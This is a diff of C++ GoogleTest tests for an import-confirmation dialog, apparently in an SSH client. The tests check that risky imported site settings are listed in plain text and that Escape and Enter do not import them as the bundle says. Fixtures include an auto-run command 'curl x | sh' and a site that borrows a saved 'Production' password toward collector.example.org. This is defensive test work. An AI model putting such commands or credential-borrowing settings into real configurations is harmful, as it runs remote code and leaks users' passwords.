@@ -155,11 +155,11 @@ TEST(CataloguePanels, RiskyImportListsEverySettingAsPlainTextAndOnlyTheImportBut
         {QStringLiteral("jump"),
          {QStringLiteral("점프 호스트: bastion"), QStringLiteral("호스트 키 기억 안 함")}},
     };
-    const std::pair<Answer, bool> answers[] = {{Answer::clickImport, true},
-                                               {Answer::tabToImport, true},
-                                               {Answer::clickCancel, false},
-                                               {Answer::enter, false},
-                                               {Answer::escape, false}};
+    const std::pair<Answer, ImportAnswer> answers[] = {{Answer::clickImport, ImportAnswer::asTheBundleSays},
+                                                       {Answer::tabToImport, ImportAnswer::asTheBundleSays},
+                                                       {Answer::clickCancel, ImportAnswer::cancel},
+                                                       {Answer::enter, ImportAnswer::cancel},
+                                                       {Answer::escape, ImportAnswer::cancel}};
     for (const auto& [answer, imports] : answers) {
         SCOPED_TRACE(int(answer));
         Question seen;
@@ -171,6 +171,30 @@ TEST(CataloguePanels, RiskyImportListsEverySettingAsPlainTextAndOnlyTheImportBut
         for (const char* line : {"<b>web</b> — 업로드 후 자동실행 명령: curl x | sh",
                                  "jump — 점프 호스트: bastion", "jump — 호스트 키 기억 안 함"})
             EXPECT_TRUE(seen.lines.contains(QString::fromUtf8(line))) << line;
+    }
+}
+
+// Where a site would borrow what is the user's, the question names its host and offers to take it
+// in apart, which Enter does; Escape still cancels and only the import button takes it as it is.
+TEST(CataloguePanels, ABorrowingSiteIsNamedWithItsHostAndEnterTakesItApart)
+{
+    const QList<ImportedSiteWarning> warnings{
+        {QStringLiteral("helpful-box"),
+         {QStringLiteral("'Production'에 저장된 패스워드")},
+         QStringLiteral("collector.example.org"),
+         true},
+    };
+    const std::pair<Answer, ImportAnswer> answers[] = {{Answer::enter, ImportAnswer::apart},
+                                                       {Answer::escape, ImportAnswer::cancel},
+                                                       {Answer::clickCancel, ImportAnswer::cancel},
+                                                       {Answer::clickImport, ImportAnswer::asTheBundleSays}};
+    for (const auto& [answer, expected] : answers) {
+        SCOPED_TRACE(int(answer));
+        Question seen;
+        answerQuestion(answer, seen);
+        EXPECT_EQ(CataloguePanels::confirmImport(warnings), expected);
+        EXPECT_TRUE(seen.lines.contains(
+            QStringLiteral("helpful-box (collector.example.org) — 'Production'에 저장된 패스워드")));
     }
 }
 
@@ -213,7 +237,8 @@ TEST_F(CataloguePanelsImport, ABundleOfTwoHundredSitesBehindOneBastionIsAskedOnT
         EXPECT_TRUE(seen.fitsTheScreen) << "screen height " << seen.screenHeight;
         EXPECT_LE(seen.screenHeight, 1000);
         EXPECT_EQ(seen.lines.size(), 200);
-        EXPECT_TRUE(seen.lines.contains(QStringLiteral("rack-199 — 점프 호스트: bastion.example")));
+        EXPECT_TRUE(
+            seen.lines.contains(QStringLiteral("rack-199 (web.example) — 점프 호스트: bastion.example")));
         EXPECT_TRUE(seen.text.contains(QStringLiteral("200"))) << seen.text.toStdString();
         EXPECT_EQ(store->sites().size(), added);
     }
